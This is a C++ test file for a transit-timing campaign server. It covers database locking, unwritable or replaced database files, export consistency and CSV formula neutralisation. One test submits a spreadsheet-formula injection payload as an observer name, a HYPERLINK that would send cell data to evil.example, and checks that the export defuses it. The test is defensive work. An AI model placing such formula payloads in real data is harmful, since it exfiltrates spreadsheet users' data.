// transit-server and its database file, run as a process on the loopback:
// one server per database, a database that cannot be written refused at the
// start, one removed or replaced under the server noticed at the next write,
// the organiser's export and page read as committed, and a name that a
// spreadsheet would take for a formula exported as text.

#include <cerrno>
#include <chrono>
#include <cstdio>
#include <cstring>
#include <string>
#include <thread>
#include <vector>

#include <fcntl.h>
#include <linux/fs.h>
#include <sqlite3.h>
#include <sys/ioctl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include "tests/process.h"
#include "tests/server_process.h"
#include "tests/site_keys.h"

namespace TRANSIT_TEST_FILE {

constexpr std::size_t TokenLength = 43;
const char* const CampaignDate = "2004-06-08";

struct Scratch {
  ScratchFolder Folder = MakeScratchFolder();
  ~Scratch() { RemoveScratchFolder(Folder); }
  std::string Path(const std::string& name) const { return Folder.Path + "/" + name; }
};

// init of a campaign of timings in db; its organiser's token.
std::string InitCampaign(const std::string& db) {
  const RunResult init =
      RunProgram(SERVER_BINARY, {.Arguments = {"init", "--db", db, "--date", CampaignDate, "--kind",
                                               "timings", "--title", "Schools"}});
  EXPECT_EQ(init.ExitStatus, 0) << init.Err;
  const std::string prefix = "campaign: Schools\ntoken: ";
  EXPECT_TRUE(init.Out.starts_with(prefix)) << init.Out;
  return init.Out.size() >= prefix.size() + TokenLength
             ? init.Out.substr(prefix.size(), TokenLength)
             : "";
}

// The server run at once on db, expected to end by itself.
RunResult RunServing(const std::string& db) {
  return RunProgram(SERVER_BINARY, {.Arguments = {"--db", db, "--listen", "127.0.0.1:0"}});
}

// A timing of contact I from Leiden under a name of its own: a site of its
// own, and an entry of its own.
std::string TimingJson(const std::string& observer) {
  return "{\"observer\": \"" + observer +
         "\", \"latitude\": 52.16, \"longitude\": \"4.49\", \"contact\": \"I\","
         " \"time\": \"05:20:41.5\"}";
}

// The observers in the entries table of a database file, read by SQLite
// itself with the server stopped.
std::vector<std::string> ObserversInFile(const std::string& db) {
  std::vector<std::string> names;
  sqlite3* handle = nullptr;
  if (sqlite3_open_v2(db.c_str(), &handle, SQLITE_OPEN_READONLY, nullptr) == SQLITE_OK) {
    sqlite3_stmt* statement = nullptr;
    if (sqlite3_prepare_v2(handle, "SELECT observer FROM versions ORDER BY entry", -1, &statement,
                           nullptr) == SQLITE_OK) {
      while (sqlite3_step(statement) == SQLITE_ROW) {
        names.emplace_back(reinterpret_cast<const char*>(sqlite3_column_text(statement, 0)));
      }
    }
    sqlite3_finalize(statement);
  } else {
    ADD_FAILURE() << db << ": " << sqlite3_errmsg(handle);
  }
  sqlite3_close(handle);
  return names;
}

TEST(ServerDatabase, OneServerPerDatabaseTheSecondNamingTheFirst) {
  const Scratch scratch;
  const std::string db = scratch.Path("campaign.db");
  InitCampaign(db);
  ServerProcess first;
  ASSERT_TRUE(StartServer(SERVER_BINARY, db, {}, scratch.Folder.Path, first));
  // The first's pid and the address of its "listening on" line.
  const std::string named = db + ": in use by another transit-server (pid " +
                            std::to_string(first.Pid) +
                            ", http://127.0.0.1:" + std::to_string(first.Port) + "/)\n";
  const RunResult second = RunServing(db);
  EXPECT_EQ(second.ExitStatus, 1);
  EXPECT_EQ(second.Out, "");
  EXPECT_EQ(second.Err, "transit-server: " + named);
  // init on it is refused the same way, and leaves the campaign as it was.
  const RunResult init =
      RunProgram(SERVER_BINARY, {.Arguments = {"init", "--db", db, "--date", CampaignDate, "--kind",
                                               "timings", "--title", "Another"}});
  EXPECT_EQ(init.ExitStatus, 1);
  EXPECT_EQ(init.Err, "transit-server: " + named);
  SiteKeys keys;
  EXPECT_EQ(PostWithSite(first.Port, keys, TimingJson("Anna")).Status, 201);

  // Killed, the first leaves no lock behind: the next one serves the file.
  EXPECT_EQ(KillServer(first).Signal, SIGKILL);
  ServerProcess next;
  ASSERT_TRUE(StartServer(SERVER_BINARY, db, {}, scratch.Folder.Path, next));
  EXPECT_NE(Get(next.Port, "/api/entries").Body.find("\"observer\": \"Anna\""), std::string::npos);
  const ServerEnd end = StopServer(next);
  EXPECT_EQ(end.ExitStatus, 0) << ServerErrors(next);
}

// A file or a folder made unwritable for the test, and writable again
// after it: as root, whom permissions do not stop, by the file system's
// immutable flag; else by its mode.
struct Unwritable {
  std::string Path;
  bool Immutable = false;
  mode_t Mode = 0;
  bool Done = false;

  explicit Unwritable(const std::string& path) : Path(path) {
    struct stat status {};
    if (stat(path.c_str(), &status) != 0) return;
    Mode = status.st_mode & 07777;
    if (geteuid() == 0) {
      Immutable = true;
      Done = SetImmutable(true);
    } else {
      Done = chmod(path.c_str(), S_ISDIR(status.st_mode) ? 0555 : 0444) == 0;
    }
  }
  ~Unwritable() {
    if (!Done) return;
    if (Immutable) {
      SetImmutable(false);
    } else {
      chmod(Path.c_str(), Mode);
    }
  }
  bool SetImmutable(bool on) const {
    const int fd = open(Path.c_str(), O_RDONLY | O_CLOEXEC | O_NONBLOCK);
    if (fd < 0) return false;
    int flags = 0;
    bool set = ioctl(fd, FS_IOC_GETFLAGS, &flags) == 0;
    if (set) {
      flags = on ? flags | FS_IMMUTABLE_FL : flags & ~FS_IMMUTABLE_FL;
      set = ioctl(fd, FS_IOC_SETFLAGS, &flags) == 0;
    }
    close(fd);
    return set;
  }
};

TEST(ServerDatabase, ADatabaseThatCannotBeWrittenIsRefusedAtTheStart) {
  struct Case {
    const char* What;
    bool Folder;      // the folder made unwritable, else the file
    const char* Why;  // "": any reason, on one line
  };
  // A folder that cannot be written: SQLite cannot make the write-ahead
  // log beside the file (the lock file is there from init), and says so in
  // words of its own that differ with who may not write ("unable to open
  // database file" as root, "attempt to write a readonly database" else).
  const Case cases[] = {{"a read-only file", false, "cannot be written: the file is read-only"},
                        {"a read-only folder", true, ""}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.What);
    const Scratch scratch;
    const std::string folder = scratch.Path("campaign");
    ASSERT_EQ(mkdir(folder.c_str(), 0755), 0);
    const std::string db = folder + "/campaign.db";
    InitCampaign(db);
    const Unwritable locked(c.Folder ? folder : db);
    if (!locked.Done) GTEST_SKIP() << "cannot make " << locked.Path << " unwritable here";
    const RunResult run = RunServing(db);
    EXPECT_EQ(run.ExitStatus, 1);
    EXPECT_EQ(run.Out, "");  // never "listening"
    const std::string start = "transit-server: " + db + ": " + c.Why;
    EXPECT_TRUE(run.Err.starts_with(start)) << run.Err;
    EXPECT_TRUE(run.Err.ends_with("\n") && run.Err.find('\n') == run.Err.size() - 1) << run.Err;
  }
}

TEST(ServerDatabase, ADatabaseRemovedOrReplacedIsAnswered503AndTakesNothing) {
  const std::string moved =
      ": was removed or replaced while the server ran: no change is taken until the server is "
      "started again on the database\n";
  for (const bool replaced : {false, true}) {
    SCOPED_TRACE(replaced ? "replaced" : "removed");
    const Scratch scratch;
    const std::string db = scratch.Path("campaign.db");
    InitCampaign(db);
    const std::string other = scratch.Path("other.db");
    InitCampaign(other);
    ServerProcess server;
    ASSERT_TRUE(StartServer(SERVER_BINARY, db, {}, scratch.Folder.Path, server));
    SiteKeys keys;
    EXPECT_EQ(PostWithSite(server.Port, keys, TimingJson("Before")).Status, 201);
    // The sites of the entries to come, registered while the file is there:
    // only the entries meet its loss.
    std::string afterKey, laterKey;
    const auto siteJson = [](const std::string& observer) {
      return "{\"observer\": \"" + observer + "\", \"latitude\": 52.16, \"longitude\": \"4.49\"}";
    };
    ASSERT_EQ(RegisterSite(server.Port, siteJson("After"), afterKey).Status, 201);
    ASSERT_EQ(RegisterSite(server.Port, siteJson("Later"), laterKey).Status, 201);
    if (replaced) {
      ASSERT_EQ(std::rename(other.c_str(), db.c_str()), 0) << std::strerror(errno);
    } else {
      ASSERT_EQ(std::remove(db.c_str()), 0) << std::strerror(errno);
    }
    // An entry, a site by the form, and a second entry: none is taken.
    const HttpAnswer entry = PostJson(server.Port, "/api/entries", TimingJson("After"),
                                      {{"Authorization", "Bearer " + afterKey}});
    EXPECT_EQ(entry.Status, 503) << entry.Body;
    EXPECT_EQ(entry.Body,
              "{\"error\": \"the database was removed or replaced under the server: nothing is "
              "taken\", \"field\": \"\"}\n");
    const HttpAnswer site =
        PostForm(server.Port, "/register", "observer=Site&latitude=52.16&longitude=4.49");
    EXPECT_EQ(site.Status, 503) << site.Body;
    EXPECT_EQ(PostJson(server.Port, "/api/entries", TimingJson("Later"),
                       {{"Authorization", "Bearer " + laterKey}})
                  .Status,
              503);
    // Reads go on.
    EXPECT_EQ(Get(server.Port, "/api/result").Status, 200);
    const ServerEnd end = StopServer(server);
    EXPECT_EQ(end.ExitStatus, 0);
    // Said once on standard error.
    EXPECT_EQ(ServerErrors(server), "transit-server: " + db + moved);
    // The file at the path holds none of what was refused.
    if (replaced) {
      EXPECT_EQ(ObserversInFile(db), std::vector<std::string>{});
    } else {
      EXPECT_FALSE(FileExists(db));
    }
  }
}

// The value after field (as name="csrf" value=") in a page, length bytes.
std::string ValueAfter(const std::string& page, const std::string& field, std::size_t length) {
  const std::size_t at = page.find(field);
  return at == std::string::npos ? "" : page.substr(at + field.size(), length);
}

TEST(ServerDatabase, TheExportAndTheOrganiserPageAreAsCommitted) {
  const Scratch scratch;
  const std::string db = scratch.Path("campaign.db");
  const std::string token = InitCampaign(db);
  ServerProcess server;
  ASSERT_TRUE(StartServer(SERVER_BINARY, db, {"--rate-limit", "0"}, scratch.Folder.Path, server));
  const int port = server.Port;
  const std::map<std::string, std::string> organiser = {{"Authorization", "Bearer " + token}};
  // Right after two entries answered, the export holds them, at the
  // revision of the second; many rounds, as the live result lags by chance.
  constexpr int Rounds = 12;
  SiteKeys keys;
  for (int round = 1; round <= Rounds; ++round) {
    const std::string a = "Round " + std::to_string(round) + " A";
    const std::string b = "Round " + std::to_string(round) + " B";
    ASSERT_EQ(PostWithSite(port, keys, TimingJson(a)).Status, 201);
    ASSERT_EQ(PostWithSite(port, keys, TimingJson(b)).Status, 201);
    const HttpAnswer csv = Get(port, "/api/export.csv", organiser);
    ASSERT_EQ(csv.Status, 200);
    EXPECT_NE(csv.Body.find("# revision " + std::to_string(2 * round) + "\n"), std::string::npos)
        << csv.Body;
    for (const std::string& name : {a, b}) {
      EXPECT_NE(csv.Body.find("\n\"" + name +
                              "\",\"52.16\",\"4.49\",\"\",\"I\",\"05:20:41.5\","
                              "\"\",\"\"\n"),
                std::string::npos)
          << name << " missing from\n"
          << csv.Body;
    }
  }

  // The organiser's page after a Reject shows the entry rejected, with its
  // Restore button; after the Restore, its Reject button again.
  const HttpAnswer link = Get(port, "/organiser?token=" + token);
  ASSERT_EQ(link.Status, 303);
  const std::string cookie = HeaderOf(link, "set-cookie");
  const std::map<std::string, std::string> session = {
      {"Cookie", cookie.substr(0, cookie.find(';'))}};
  const std::string csrf =
      ValueAfter(Get(port, "/organiser", session).Body, "name=\"csrf\" value=\"", TokenLength);
  ASSERT_EQ(csrf.size(), TokenLength);
  const std::string button = "<form method=\"post\" action=\"/organiser/entries/1/";
  for (int pass = 0; pass < 3; ++pass) {
    ASSERT_EQ(PostForm(port, "/organiser/entries/1/reject", "csrf=" + csrf, session).Status, 303);
    const std::string rejected = Get(port, "/organiser", session).Body;
    EXPECT_NE(rejected.find("<tr id=\"entry-1\"><td data-label=\"entry\">1</td><td "
                            "data-label=\"observer\">Round 1 A</td><td data-label=\"what\">"
                            "contact I at 05:20:41.5 UT</td><td data-label=\"residual\"></td><td "
                            "data-label=\"status\">rejected by the organiser</td><td "
                            "data-label=\"\">" +
                            button + "restore\"><input type=\"hidden\" name=\"csrf\" value=\"" +
                            csrf + "\"><button type=\"submit\">Restore</button></form></td></tr>"),
              std::string::npos)
        << rejected;
    ASSERT_EQ(PostForm(port, "/organiser/entries/1/restore", "csrf=" + csrf, session).Status, 303);
    const std::string restored = Get(port, "/organiser", session).Body;
    const std::string row = restored.substr(restored.find("<tr id=\"entry-1\">"));
    const std::string first = row.substr(0, row.find("</tr>"));
    EXPECT_NE(first.find(button + "reject\""), std::string::npos) << first;
    EXPECT_EQ(first.find("rejected by the organiser"), std::string::npos) << first;
  }
  EXPECT_EQ(StopServer(server).ExitStatus, 0) << ServerErrors(server);
}

// /api/entries once the live result includes revision (a bounded wait).
std::string ListedAt(int port, long revision) {
  const std::string end = "\"revision\": " + std::to_string(revision) + "}\n";
  const auto deadline = std::chrono::steady_clock::now() + ServerWait;
  std::string body;
  while (std::chrono::steady_clock::now() < deadline) {
    body = Get(port, "/api/entries").Body;
    if (body.ends_with(end)) return body;
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
  ADD_FAILURE() << "the entries did not reach revision " << revision << ": " << body;
  return body;
}

TEST(ServerDatabase, AFormulaNameIsTextInTheExportAndTheCampaignReadsItBack) {
  const Scratch scratch;
  const std::string db = scratch.Path("campaign.db");
  const std::string token = InitCampaign(db);
  ServerProcess server;
  ASSERT_TRUE(StartServer(SERVER_BINARY, db, {}, scratch.Folder.Path, server));
  // From Madrid, west of Greenwich: its longitude is a negative number.
  const std::string entry =
      R"j({"observer": "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")", "latitude": 40.4,)j"
      R"j( "longitude": -3.7, "contact": "II", "time": "05:39:50"})j";
  SiteKeys keys;
  ASSERT_EQ(PostWithSite(server.Port, keys, entry).Status, 201);
  ASSERT_EQ(PostWithSite(server.Port, keys, TimingJson("Anna")).Status, 201);
  const HttpAnswer csv =
      Get(server.Port, "/api/export.csv", {{"Authorization", "Bearer " + token}});
  ASSERT_EQ(csv.Status, 200);
  // The name with a "'" before it and its quotes doubled; the numbers as
  // given.
  EXPECT_NE(csv.Body.find("\n\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\","
                          "\"40.4\",\"-3.7\",\"\",\"II\",\"05:39:50\",\"\",\"\"\n"),
            std::string::npos)
      << csv.Body;
  // The list of entries shows the name as it was given (JSON writes '&' as
  // \u0026, as for a page).
  const std::string listed =
      R"j("observer": "=HYPERLINK(\"http://evil.example/?\"\u0026A1,\"click\")")j";
  EXPECT_NE(ListedAt(server.Port, 2).find(listed), std::string::npos);
  EXPECT_EQ(StopServer(server).ExitStatus, 0) << ServerErrors(server);

  // transit-campaign reads the name back as it was: its table of timings
  // writes it as CSV writes any name with quotes and commas.
  WriteFile(scratch.Path("campaign.csv"), csv.Body);
  const RunResult reduced =
      RunProgram(CAMPAIGN_BINARY, {.Arguments = {"--date", CampaignDate, "--planet", "venus",
                                                 "--csv", "timings.csv", "campaign.csv"},
                                   .WorkingDirectory = scratch.Folder.Path});
  EXPECT_EQ(reduced.ExitStatus, 0) << reduced.Err;
  const std::string timings = ReadFile(scratch.Path("timings.csv"));
  EXPECT_NE(timings.find("\n\"=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\",II,"
                         "2004-06-08,05:39:50,"),
            std::string::npos)
      << timings;
  EXPECT_EQ(timings.find("'="), std::string::npos) << timings;
}

}  // namespace TRANSIT_TEST_FILE
